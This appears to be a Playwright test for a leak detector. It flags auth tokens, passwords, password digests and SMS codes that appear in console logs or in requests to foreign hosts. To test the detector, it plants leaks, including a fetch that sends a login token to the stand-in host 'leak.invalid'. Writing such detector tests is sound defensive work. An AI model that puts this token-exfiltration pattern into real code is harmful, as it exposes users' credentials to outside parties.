// The leak watch fires: a token the app only sent in its headers, a password digest or an SMS
// code on the console, or a token in an address for a foreign host, is reported.
import { createHash } from 'node:crypto';
import { expect, test } from './leak_watch';
import { APP_PATH, DEMO_PASSWORD, seedStore, type Session } from './support';

const md5 = (text: string) => createHash('md5').update(text, 'utf8').digest('hex');

test('reports secrets on the console and in addresses for foreign hosts, and only those', async ({
  page,
  context,
  request,
  leakWatch,
}) => {
  // Opened without the shared steps, so the watch learns the tokens from the app's own requests.
  const session = (await (
    await request.post('/dev/session', { data: { account: '13900000001' } })
  ).json()) as Session;
  await seedStore(page, {
    loginToken: session.loginToken,
    eduToken: session.eduToken,
    everInstall: true,
    username: '13900000001',
  });
  const sent = page.waitForRequest((r) => r.headers()['x-secure-api-edu-auth'] === session.eduToken);
  await page.goto(APP_PATH);
  await sent;
  expect(leakWatch.leaks()).toEqual([]);

  leakWatch.secret('482913');
  const log = (line: string) =>
    Promise.all([context.waitForEvent('console'), page.evaluate((text) => console.log(text), line)]);
  await log(`order N20261220482913001 paid`); // a code's digits inside a longer number
  expect(leakWatch.leaks()).toEqual([]);

  for (const line of [
    `token ${session.eduToken}`,
    `auth=${session.loginToken}`,
    `digest ${md5(DEMO_PASSWORD)}`,
    `password ${DEMO_PASSWORD}`,
    'code: 482913',
  ]) {
    await log(line);
    expect(leakWatch.leaks(), line.split(' ')[0]).toEqual(['console log carries a secret']);
    leakWatch.clear();
  }

  // An address for another host: the platform's own hosts may carry the tokens, no other may.
  await context.route('http://leak.invalid/**', (route) => route.fulfill({ status: 204 }));
  const blank = await context.newPage();
  await blank.goto('about:blank');
  await blank.evaluate(() => fetch('http://leak.invalid/pixel?n=1'));
  expect(leakWatch.leaks()).toEqual([]);
  await blank.evaluate((token) => fetch(`http://leak.invalid/pixel?t=${token}`), session.loginToken);
  expect(leakWatch.leaks()).toEqual(['request to leak.invalid carries a secret']);
  leakWatch.clear();
});
